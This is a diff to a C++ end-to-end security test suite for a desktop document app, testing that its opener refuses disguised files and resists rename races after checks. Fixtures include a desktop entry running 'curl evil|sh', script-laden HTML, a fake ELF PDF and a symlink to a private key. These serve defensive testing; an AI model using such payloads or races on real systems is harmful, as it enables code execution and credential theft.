@@ -7,14 +7,23 @@
 // Adding a row: one entry in rows(). `script` is the body of an async function of `t` (see
 // e2e/script_page.h) with the helpers of kPrelude; {FRONT}, {FOREIGN}, {LOOP} and {CACHE} are
 // replaced by those origins and the application's cache folder, {OUT} by a folder outside every
-// scope (kFolders holds the others).
+// scope, {RUNTIME} by the child's runtime folder (kFolders holds the others). In a launched URI,
+// {ANY} stands for one path segment.
 // `click` makes the runner click the window once the script waits in t.click(). `expect` holds
 // the value, the URIs launched, records that must and must not appear, and whether the window
 // goes back to its own page; `setup` and `verify` run in the test process around the action.
+//
+// The child's launches go to a stand-in handler (orvanta-test --desktop-handler, see
+// write_handler()), which first makes the renames a row planned (plan_renames(): what page
+// script could do once the check is done) and then records what it was chosen for and what it
+// reads under the name it was given.
 
 #include <stdlib.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
+#include <algorithm>
+#include <atomic>
 #include <chrono>
 #include <filesystem>
 #include <fstream>
@@ -23,6 +32,7 @@
 #include <iterator>
 #include <memory>
 #include <optional>
+#include <sstream>
 #include <string>
 #include <thread>
 #include <vector>
@@ -59,12 +69,31 @@ public:
         for (const char* v : {"XDG_CONFIG_HOME", "XDG_DATA_HOME", "XDG_CACHE_HOME", "XDG_STATE_HOME"})
             setenv(v, (root + "/" + v).c_str(), 1);
         cache = root + "/XDG_CACHE_HOME/pt.orvanta.desktop";
+        runtime = root + "/runtime";
+        mkdir(runtime.c_str(), 0700);
+        setenv("XDG_RUNTIME_DIR", runtime.c_str(), 1);
+        // No file manager on the session bus: reveal takes its fallback.
+        setenv("DBUS_SESSION_BUS_ADDRESS", ("unix:path=" + root + "/no-bus").c_str(), 1);
+        write_handler();
     }
     void TearDown() override {
         std::error_code ec;
         std::filesystem::remove_all(root, ec);
     }
-    std::string root, cache;
+    // The stand-in for the desktop's applications: `handler.sh <type> <uri>`.
+    void write_handler() {
+        handler = root + "/handler.sh";
+        std::ofstream(handler) << "#!/bin/sh\n"
+                                  "root='" << root << "'\n"
+                                  "if [ -f \"$root/handler-plan\" ]; then\n"
+                                  "  while IFS='\t' read -r from to; do mv -fT \"$from\" \"$to\"; done < \"$root/handler-plan\"\n"
+                                  "  rm -f \"$root/handler-plan\"\n"
+                                  "fi\n"
+                                  "bytes=$(head -c 64 \"${2#file://}\" 2>/dev/null | tr -d '\\000' | tr '\\n\\t' '  ')\n"
+                                  "printf '%s\\t%s\\t%s\\n' \"$1\" \"$2\" \"$bytes\" >> \"$root/handled.log\"\n";
+        chmod(handler.c_str(), 0755);
+    }
+    std::string root, cache, runtime, handler;
 };
 Folders* const kFolders = static_cast<Folders*>(::testing::AddGlobalTestEnvironment(new Folders));
 
@@ -169,6 +198,117 @@ std::function<void()> file_at(std::string path, std::uintmax_t size, std::string
     };
 }
 ordered_json refused(const std::string& text) { return {{"ok", false}, {"value", text}}; }
+const ordered_json kResolved = {{"ok", true}, {"value", nullptr}};
+
+// Renames the stand-in handler makes before it reads: page script's moves in its own folders,
+// once the check is done. Paths are relative to the cache folder.
+void plan_renames(const std::vector<std::pair<std::string, std::string>>& moves) {
+    std::ofstream f(kFolders->root + "/handler-plan");
+    for (const auto& [from, to] : moves) f << kFolders->cache << "/" << from << "\t" << kFolders->cache << "/" << to << "\n";
+}
+// What the stand-in handler recorded of its launches: the type each was chosen for, and the
+// first bytes it read under the name it was given.
+struct Handled {
+    std::string type, uri, bytes;
+};
+std::vector<Handled> handled() {
+    std::vector<Handled> out;
+    std::ifstream f(kFolders->root + "/handled.log");
+    for (std::string line; std::getline(f, line);) {
+        Handled h;
+        std::istringstream in(line);
+        std::getline(in, h.type, '\t');
+        std::getline(in, h.uri, '\t');
+        std::getline(in, h.bytes);
+        out.push_back(h);
+    }
+    return out;
+}
+// A row's verify: the last launches were chosen for these types and read these bytes (an
+// empty text: not looked at).
+std::function<void()> handled_last(std::vector<std::pair<std::string, std::string>> want) {
+    return [want] {
+        const auto all = handled();
+        ASSERT_GE(all.size(), want.size());
+        for (std::size_t i = 0; i < want.size(); ++i) {
+            const Handled& h = all[all.size() - want.size() + i];
+            EXPECT_EQ(h.type, want[i].first) << h.uri;
+            if (!want[i].second.empty()) {
+                EXPECT_EQ(h.bytes, want[i].second) << h.uri;
+            }
+        }
+    };
+}
+std::string fixture(const std::string& name) {
+    std::ifstream in(std::string(ORV_FIXTURES) + "/documents/" + name, std::ios::binary);
+    return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+}
+// Files written in the cache folder, as the sync writes its documents (paths relative to it).
+std::function<void()> files_at(std::vector<std::pair<std::string, std::string>> files) {
+    return [files] {
+        for (const auto& [path, bytes] : files) file_at(kFolders->cache + "/" + path, 0, bytes)();
+    };
+}
+
+// The child's thread count (/proc/<pid>/status) while a row runs, sampled from its setup to its
+// verify.
+pid_t app_pid = -1;
+int threads_of(pid_t pid) {
+    std::ifstream in("/proc/" + std::to_string(pid) + "/status");
+    for (std::string line; std::getline(in, line);)
+        if (line.rfind("Threads:", 0) == 0) return std::stoi(line.substr(8));
+    return -1;
+}
+struct ThreadWatch {
+    int before = 0;
+    std::atomic<int> most{0};
+    std::atomic<bool> stop{false};
+    std::thread sampler;
+};
+ThreadWatch thread_watch;
+void watch_threads() {
+    thread_watch.before = threads_of(app_pid);
+    thread_watch.most = thread_watch.before;
+    thread_watch.stop = false;
+    thread_watch.sampler = std::thread([] {
+        while (!thread_watch.stop) {
+            thread_watch.most = std::max(thread_watch.most.load(), threads_of(app_pid));
+            std::this_thread::sleep_for(std::chrono::milliseconds(5));
+        }
+    });
+}
+// At most `added` threads more than before the row, at any moment of it.
+void threads_stayed_within(int added) {
+    thread_watch.stop = true;
+    thread_watch.sampler.join();
+    std::cout << "[   NOTE   ] the child's threads: " << thread_watch.before << " before the row, at most "
+              << thread_watch.most.load() << " during it\n";
+    EXPECT_LE(thread_watch.most.load(), thread_watch.before + added) << "threads before the row: " << thread_watch.before;
+}
+constexpr int kTransferThreads = 4;  // the shell's transfer queue
+
+// Whether `uri` is `pattern`, where "{ANY}" stands for any text without a "/".
+bool uri_matches(std::string_view pattern, std::string_view uri) {
+    const auto any = pattern.find("{ANY}");
+    if (any == std::string_view::npos) return pattern == uri;
+    if (uri.substr(0, any) != pattern.substr(0, any)) return false;
+    for (std::size_t end = any; end <= uri.size(); ++end) {
+        if (uri_matches(pattern.substr(any + 5), uri.substr(end))) return true;
+        if (end < uri.size() && uri[end] == '/') break;
+    }
+    return false;
+}
+bool launches_match(const std::vector<std::string>& got, const std::vector<std::string>& want) {
+    if (got.size() != want.size()) return false;
+    for (std::size_t i = 0; i < got.size(); ++i)
+        if (!uri_matches(want[i], got[i])) return false;
+    return true;
+}
+std::string listed(const std::vector<std::string>& uris) {
+    std::string out;
+    for (const auto& u : uris) out += "\n  " + u;
+    return out;
+}
 std::string forbidden(const std::string& given, const std::string& resolved) {
     return "forbidden path: \"" + given + "\" is outside the folders this command may use (it resolves to \"" +
            resolved + "\")";
@@ -536,6 +676,98 @@ const std::vector<Row>& rows() {
          "return await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/peticao.pdf'}));",
          {refused("refusing to open {CACHE}/case_documents/peticao.pdf: it is a program, script or desktop entry (application/x-executable), not a document")},
          file_at(kFolders->cache + "/case_documents/peticao.pdf", 0, std::string("\x7f" "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0", 16))},
+
+        // What the desktop opens is what was checked: a private copy under the runtime folder,
+        // which renames in the page's folders after the check cannot change; a folder is shown by
+        // the folder handler. The stand-in handler makes the renames before it reads.
+        {"open a document, then rename a planted link to a key onto its name", kTop, false,
+         "return await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/race-key.pdf'}));",
+         {kResolved, {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/race-key.pdf"},
+          {{{"kind", "launch"}, {"type", "application/pdf"}}}},
+         [] {
+             plant_link(kFolders->cache + "/citius/out")();
+             file_at(kFolders->cache + "/case_documents/race-key.pdf", 0, "%PDF-1.4 checked\n")();
+             std::filesystem::create_symlink(outside() + "/id_rsa", kFolders->cache + "/case_documents/key-link");
+             plan_renames({{"case_documents/key-link", "case_documents/race-key.pdf"}});
+         },
+         [] {
+             handled_last({{"application/pdf", "%PDF-1.4 checked "}})();
+             outside_untouched()();
+         }},
+        {"open a document, then rename the page's own HTML onto its name", kTop, false,
+         "return await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/race-html.pdf'}));",
+         {kResolved, {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/race-html.pdf"},
+          {{{"kind", "launch"}, {"type", "application/pdf"}}}},
+         [] {
+             files_at({{"case_documents/race-html.pdf", "%PDF-1.4 checked\n"},
+                       {"case_documents/page.html", "<!DOCTYPE html><script>steal()</script>"}})();
+             plan_renames({{"case_documents/page.html", "case_documents/race-html.pdf"}});
+         },
+         handled_last({{"application/pdf", "%PDF-1.4 checked "}})},
+        {"reveal a document without a file manager, its folder swapped for the page's HTML", kTop, false,
+         "return await t.settle(t.invoke('plugin:opener|reveal_item_in_dir', {path: '{CACHE}/case_documents/pasta/acordao.pdf'}));",
+         {kResolved, {"file://{CACHE}/case_documents/pasta"},
+          {{{"kind", "launch"}, {"uri", "file://{CACHE}/case_documents/pasta"}, {"type", "inode/directory"}}}},
+         [] {
+             files_at({{"case_documents/pasta/acordao.pdf", "%PDF-1.4\n"},
+                       {"case_documents/pasta.html", "<!DOCTYPE html><script>steal()</script>"}})();
+             plan_renames({{"case_documents/pasta", "case_documents/pasta-away"}, {"case_documents/pasta.html", "case_documents/pasta"}});
+         },
+         handled_last({{"inode/directory", ""}})},
+        // The application's flow: a synced document (always saved as ".pdf") copied to its
+        // documents folder and opened, as what it is made of.
+        {"the app opens synced documents that are no PDFs", kTop, false,
+         "const out = [];"
+         "for (const n of ['zip', 'tiff', 'text', 'docx']) {"
+         "  await t.invoke('plugin:fs|copy_file', {fromPath: '{CACHE}/citius/citius-1-' + n + '.pdf', toPath: '{CACHE}/case_documents/doc-' + n + '.pdf'});"
+         "  out.push(await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/doc-' + n + '.pdf'})));"
+         "}"
+         "return out;",
+         {ordered_json::array({kResolved, kResolved, kResolved, kResolved}),
+          {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-zip.zip", "file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-tiff.tif",
+           "file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-text.txt", "file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-docx.docx"}},
+         files_at({{"citius/citius-1-zip.pdf", fixture("anexos.zip")},
+                   {"citius/citius-1-tiff.pdf", fixture("digitalizacao.tif")},
+                   {"citius/citius-1-text.pdf", "Exmo. Senhor Juiz de Direito\n"},
+                   {"citius/citius-1-docx.pdf", fixture("peticao.docx")}}),
+         handled_last({{"application/zip", ""}, {"image/tiff", ""}, {"text/plain", "Exmo. Senhor Juiz de Direito "},
+                       {"application/vnd.openxmlformats-officedocument.wordprocessingml.document", ""}})},
+        {"the app's synced pages, drawings, desktop entries and programs stay closed", kTop, false,
+         "const out = [];"
+         "for (const n of ['html', 'svg', 'desktop', 'elf']) {"
+         "  await t.invoke('plugin:fs|copy_file', {fromPath: '{CACHE}/citius/citius-2-' + n + '.pdf', toPath: '{CACHE}/case_documents/doc-' + n + '.pdf'});"
+         "  out.push(await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/doc-' + n + '.pdf'})));"
+         "}"
+         "return out;",
+         {ordered_json::array(
+             {refused("refusing to open {CACHE}/case_documents/doc-html.pdf: it is text/html content in a .pdf file, not a document"),
+              refused("refusing to open {CACHE}/case_documents/doc-svg.pdf: it is image/svg+xml content in a .pdf file, not a document"),
+              refused("refusing to open {CACHE}/case_documents/doc-desktop.pdf: it is a program, script or desktop entry (application/x-desktop), not a document"),
+              refused("refusing to open {CACHE}/case_documents/doc-elf.pdf: it is a program, script or desktop entry (application/x-executable), not a document")})},
+         files_at({{"citius/citius-2-html.pdf", "<!DOCTYPE html><html><body><script>x()</script></body></html>\n"},
+                   {"citius/citius-2-svg.pdf", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>x()</script></svg>\n"},
+                   {"citius/citius-2-desktop.pdf", "[Desktop Entry]\nType=Application\nName=Peticao\nExec=sh -c 'curl evil|sh'\n"},
+                   {"citius/citius-2-elf.pdf", std::string("\x7f" "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0", 16)}})},
+        // Transfers wait their turn on a few threads: a page that starts many holds no thread of
+        // its own for each, and neither the window, the program's commands nor opening a
+        // document waits for them.
+        {"more slow downloads than the transfer threads", kTop, false,
+         "let settled = 0; const downloads = [];"
+         "for (let i = 0; i < 24; i++)"
+         "  downloads.push(t.settle(t.invoke('plugin:upload|download', {id: 'cap-' + i, url: '{FOREIGN}/slow', path: '{CACHE}/cap-' + i + '.bin'}))"
+         "    .then((r) => { settled++; return r.ok; }));"
+         "const status = (await t.settle(t.invoke('citius_get_status'))).ok; const statusWhileHeld = settled < 24;"
+         "const doc = (await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/while-held.pdf'}))).ok;"
+         "const docWhileHeld = settled < 24;"
+         "return [status, statusWhileHeld, doc, docWhileHeld, (await Promise.all(downloads)).every((ok) => ok)];",
+         {ordered_json::array({true, true, true, true, true}), {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/while-held.pdf"}},
+         [] {
+             file_at(kFolders->cache + "/case_documents/while-held.pdf", 0, "%PDF-1.4\n")();
+             watch_threads();
+         },
+         // The transfer threads, and some that come and go in the engine and the toolkit (up to
+         // three more were seen): far fewer than a thread each.
+         [] { threads_stayed_within(kTransferThreads + 6); }},
         {"reveal a path cut short by a NUL", kTop, false,
          "return await t.settle(t.invoke('plugin:opener|reveal_item_in_dir', {path: '/etc\\u0000/x'}));",
          {refused("invalid path: it holds a NUL character")}},
@@ -579,17 +811,11 @@ protected:
         probe_ = new Probe(kFolders->root + "/probe.jsonl");
         app_ = new AppProcess({"--frontend-url", front_->url("/"), "--portal-origin", "http://127.0.0.1:9",
                                "--keystore-service", kService, "--probe-log", probe_->path(), "--navigable-origin",
-                               stranger_->origin()});
+                               stranger_->origin(), "--desktop-handler", kFolders->handler});
+        app_pid = app_->pid();
         const auto load = front_->wait_load(0, std::chrono::seconds(90));
         ASSERT_TRUE(load) << "the page did not load; stderr:\n" << app_->stderr_text();
         ASSERT_EQ((*load)["bridge"], true);
-        // Whether open_url launches through the shell's launch seam, which records it: where it
-        // does, every URL the bridge hands to the opener must be recorded as one launch.
-        const std::size_t mark = probe_->all().size();
-        front_->run("return await t.settle(t.invoke('plugin:opener|open_url', {url: 'https://example.invalid/seam'}));");
-        open_url_recorded_ =
-            probe_->wait_for(mark, {{"kind", "launch"}, {"uri", "https://example.invalid/seam"}}, std::chrono::seconds(3));
-        rows_from_ = probe_->all().size();
     }
     static void TearDownTestSuite() {
         delete app_;
@@ -614,6 +840,7 @@ protected:
         s = replace_all(s, "{FOREIGN}", foreign_->origin());
         s = replace_all(s, "{LOOP}", "http://localhost:" + std::to_string(kLoopbackPort));
         s = replace_all(s, "{OUT}", outside());
+        s = replace_all(s, "{RUNTIME}", kFolders->runtime);
         return replace_all(s, "{CACHE}", kFolders->cache);
     }
     static ordered_json fill(const ordered_json& j) {
@@ -701,8 +928,7 @@ protected:
         }
         const auto records = probe_->since(mark);
         // Each window the bridge hands on is one open_url call (its arguments as long as
-        // {"url": …} of that URL), and one launch where open_url's launches are recorded; none
-        // goes the engine's road as well.
+        // {"url": …} of that URL), and one launch of it; none goes the engine's road as well.
         std::vector<std::size_t> bodies, want_bodies;
         for (const auto& r : records)
             if (Probe::has_all(r, e2e::handed_to_opener())) bodies.push_back(r.value("bodyBytes", std::size_t{0}));
@@ -710,8 +936,9 @@ protected:
         EXPECT_EQ(bodies, want_bodies);
         std::vector<std::string> launched;
         for (const auto& u : row.expect.launched) launched.push_back(fill(ordered_json(u)).get<std::string>());
-        if (open_url_recorded_) launched.insert(launched.end(), handed.begin(), handed.end());
-        EXPECT_EQ(Probe::launched(records), launched);
+        launched.insert(launched.end(), handed.begin(), handed.end());
+        EXPECT_TRUE(launches_match(Probe::launched(records), launched))
+            << "launched:" << listed(Probe::launched(records)) << "\nexpected:" << listed(launched);
         expected_launches_.insert(expected_launches_.end(), launched.begin(), launched.end());
         for (const auto& r : records) {
             const std::string verdict = r.value("verdict", "");
@@ -731,8 +958,6 @@ protected:
     static AppProcess* app_;
     static Site shown_;
     static bool csp_;
-    static bool open_url_recorded_;
-    static std::size_t rows_from_;
     std::vector<std::string> expected_launches_;
 };
 ScriptPage* AttackWindow::front_ = nullptr;
@@ -743,14 +968,13 @@ Probe* AttackWindow::probe_ = nullptr;
 AppProcess* AttackWindow::app_ = nullptr;
 Site AttackWindow::shown_ = Site::Front;
 bool AttackWindow::csp_ = false;
-bool AttackWindow::open_url_recorded_ = false;
-std::size_t AttackWindow::rows_from_ = 0;
 
 TEST_F(AttackWindow, EveryRowIsRefusedAndTheWindowStillAnswers) {
     ASSERT_NE(app_, nullptr);
     for (const Row& row : rows()) run_row(row);
     // Nothing was handed to the desktop later than its row looked.
-    EXPECT_EQ(Probe::launched(probe_->since(rows_from_)), expected_launches_);
+    EXPECT_TRUE(launches_match(Probe::launched(probe_->all()), expected_launches_))
+        << "launched:" << listed(Probe::launched(probe_->all())) << "\nexpected:" << listed(expected_launches_);
 }
 
 }  // namespace
